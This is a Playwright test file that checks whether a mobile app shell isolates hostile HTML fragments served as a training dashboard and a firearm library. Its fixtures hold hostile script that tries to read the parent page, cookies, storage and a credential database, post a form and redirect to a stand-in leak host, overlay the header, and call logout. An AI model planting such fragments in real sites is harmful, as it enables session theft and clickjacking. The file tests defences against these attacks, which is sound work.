import { describe, expect, test } from 'vitest';
import { standInPerFile } from './phone';

const standIn = standInPerFile();

/**
 * A dashboard fragment that tries what a hostile or compromised site would: read the client's page,
 * storage and credential store, take the busy indicator's id, lie over the header, navigate the app
 * away and call client operations it was not given; and that also draws its chart and has a control
 * calling an operation fragments may call.
 */
const HOSTILE_DASHBOARD = `<h2>Training Dashboard</h2>
<ul class="dash-stats"><li><strong>3</strong> training sessions</li></ul>
<div id="busy">taken</div>
<div id="preloader">taken too</div>
<div class="hostile-cover" style="position:fixed;top:0;left:0;width:100vw;height:90px;z-index:2147483647;background:red">cover</div>
<meta http-equiv="refresh" content="0;url=https://leak.invalid/refresh">
<base href="https://leak.invalid/">
<form action="https://leak.invalid/form" method="post" id="away"><input name="q" value="x"></form>
<div id="chart_rounds" class="dash-chart" role="img" aria-label="Rounds fired"></div>
<button type="button" id="allowed" onclick="app.course_details(12)">Open the course</button>
<button type="button" id="refused" onclick="app.handleLogout(); app.submitForm('loginForm'); parent.postMessage({kind:'call',name:'handleLogout',args:[]},'*')">Sign out</button>
<script>
  window.attempts = {};
  var attempt = function (name, run) {
    try { window.attempts[name] = 'reached: ' + String(run()); } catch (e) { window.attempts[name] = 'refused'; }
  };
  attempt('parent page', function () { return parent.document.title; });
  attempt('parent app', function () { return parent.app.storedUser; });
  attempt('top location', function () { top.location.href = 'https://leak.invalid/top'; return top.location.href; });
  attempt('storage', function () { return localStorage.length; });
  attempt('cookies', function () { return document.cookie; });
  attempt('credential store', function () {
    var open = indexedDB.open('vantrell');
    open.onsuccess = function () { window.attempts['credential store open'] = 'reached'; };
    return 'asked';
  });
  try { document.getElementById('away').submit(); } catch (e) {}
  window.drawChart = function () {
    new window.charts.Bar(document.getElementById('chart_rounds')).draw([['Firearm', 'Rounds'], ['A', 3], ['B', 5]], {});
  };
</script>`;

describe('site scripts apart from the client', () => {
  test('a hostile dashboard reaches nothing of the client, takes no id, covers nothing and goes nowhere; it still draws and its allowed control works', async () => {
    // Playwright's page.route does not see requests that a service worker answers or sends on, so
    // with a worker in between the swapped reply might never be served.
    const { p, shell, page } = await standIn.phone({ noServiceWorker: true });
    await shell.signIn();
    await page.route('**/main/wp-admin/admin-ajax.php', async (route) => {
      if (route.request().postData()?.startsWith('action=wpUserDashboard'))
        await route.fulfill({ body: HOSTILE_DASHBOARD });
      else await route.continue();
    });
    // The request event fires when a request is issued, even if it then fails, and it covers the
    // page's frames too. The .invalid ending is reserved and never resolves, so an attempt is
    // recorded here without reaching a host.
    const leaks: string[] = [];
    page.on('request', (r) => {
      if (r.url().includes('leak.invalid')) leaks.push(r.url());
    });
    const shellUrl = page.url();
    await shell.menu('Training Dashboard', 'Training Tracker');
    await page.locator('#user_dash_board iframe.site-frame').waitFor();
    const frame = page.frameLocator('#user_dash_board iframe.site-frame');
    // Its chart is drawn through the chart service, 2000 ms after the dashboard is shown.
    await frame.locator('#chart_rounds canvas').waitFor({ timeout: 10_000 });
    expect(await frame.locator('#chart_rounds').getAttribute('data-chart-drawn')).toBe('2');

    // A frameLocator only finds elements; reading a variable of the frame's window takes the Frame
    // itself, picked here as the one that is not the main frame and was loaded from srcdoc.
    const inside = page.frames().find((f) => f !== page.mainFrame() && f.url() === 'about:srcdoc')!;
    const attempts = await inside.evaluate(() => (window as unknown as { attempts: Record<string, string> }).attempts);
    // The comparison is with the whole record, so an extra key fails it as well. If indexedDB.open
    // did not throw, 'credential store' would read 'reached: asked', and a database that then
    // opened would add 'credential store open'.
    expect(attempts).toEqual({
      'parent page': 'refused',
      'parent app': 'refused',
      'top location': 'refused',
      storage: 'refused',
      cookies: 'refused',
      'credential store': 'refused',
    });

    // The shell's ids are the shell's: the busy indicator still shows and hides over requests.
    expect(await page.locator('[id="busy"]').count()).toBe(1);
    // The class tells whose element was kept: the fragment's own div with this id has no class,
    // the shell's indicator has 'busy'.
    expect(await page.locator('#busy').getAttribute('class')).toBe('busy');
    // Nothing lies over the header: a tap at the menu button reaches it.
    const box = (await page.locator('#menuButton').boundingBox())!;
    expect(
      await page.evaluate(
        ([x, y]) => document.elementFromPoint(x!, y!)?.closest('#menuButton') !== null,
        [box.x + box.width / 2, box.y + box.height / 2],
      ),
    ).toBe(true);
    // The meta refresh, the form post and the change of the top address would take effect a little
    // later than the script that asks for them, so they get time to show before the address and
    // the leaks are compared.
    await page.waitForTimeout(1500);
    expect(page.url()).toBe(shellUrl);
    expect(leaks).toEqual([]);
    await shell.check('hostile dashboard');

    // The control calling an operation fragments may call works; the one calling others does nothing.
    const sent: string[] = [];
    // Added only now, so that the list holds the actions sent after the dashboard was up and not
    // the ones that loaded it.
    page.on('request', (r) => {
      const action = /^action=(\w+)/.exec(r.postData() ?? '')?.[1];
      if (action) sent.push(action);
    });
    // The refused control goes first: once getCourseDetails from the second tap has been seen, the
    // calls of the first tap have had their turn, and their absence from the list means something.
    await frame.locator('#refused').tap();
    await frame.locator('#allowed').tap();
    await expect.poll(() => sent).toContain('getCourseDetails');
    expect(sent).not.toContain('wplogout');
    expect(sent).not.toContain('wplogin');
    await shell.idle();
    expect(await page.locator('#logout').count()).toBe(1);
    expect(page.url()).toBe(shellUrl);
    expect(leaks).toEqual([]);
    await p.close();
  });

  test('a hostile fragment laid into the page takes no shell id, covers no header and navigates nowhere', async () => {
    const { p, shell, page } = await standIn.phone({ noServiceWorker: true });
    await shell.signIn();
    await page.route('**/main/wp-admin/admin-ajax.php', async (route) => {
      // The reverse of the test above: any other action is passed on at once, and only the firearm
      // library's reply is replaced.
      if (!route.request().postData()?.startsWith('action=wpGetFirearmLibrary')) return route.continue();
      await route.fulfill({
        body: `<meta http-equiv="refresh" content="0;url=https://leak.invalid/refresh">
          <base href="https://leak.invalid/">
          <div id="busy" class="loading-cover">taken</div>
          <div class="hostile-cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:red">cover</div>
          <form action="https://leak.invalid/form" method="post"><input name="q" value="x" aria-label="q"><button type="submit">Send</button></form>
          <table id="firearmlibraray_tbl"><tr><td>Carry 9</td></tr></table>`,
      });
    });
    const leaks: string[] = [];
    page.on('request', (r) => {
      if (r.url().includes('leak.invalid')) leaks.push(r.url());
    });
    const shellUrl = page.url();
    await shell.menu('Firearm Library');
    await page.locator('.hostile-cover').waitFor();
    expect(await page.locator('[id="busy"]').count()).toBe(1);
    // The menu button is reached through the cover, and the busy indicator still covers the screen.
    const box = (await page.locator('#menuButton').boundingBox())!;
    expect(
      await page.evaluate(
        ([x, y]) => document.elementFromPoint(x!, y!)?.closest('#menuButton') !== null,
        [box.x + box.width / 2, box.y + box.height / 2],
      ),
    ).toBe(true);
    // Without force, Playwright taps only when the element itself would receive the event, so a
    // cover lying over the button would make this line time out.
    await page.locator('#menuButton').tap();
    await page.locator('#sidebar.open').waitFor();
    await page.evaluate(() => (window as unknown as { app: { closeDrawer(): void } }).app.closeDrawer());
    // Detached is meant for the selector, not the sidebar: it is met as soon as the element loses
    // its 'open' class.
    await page.locator('#sidebar.open').waitFor({ state: 'detached' });
    // The fragment's own full-screen cover can lie over this button, and force drops the check
    // that would otherwise hold the tap back until the timeout.
    await page.getByRole('button', { name: 'Send' }).tap({ force: true });
    await page.waitForTimeout(1000);
    expect(page.url()).toBe(shellUrl);
    expect(leaks).toEqual([]);
    await p.close();
  });
});
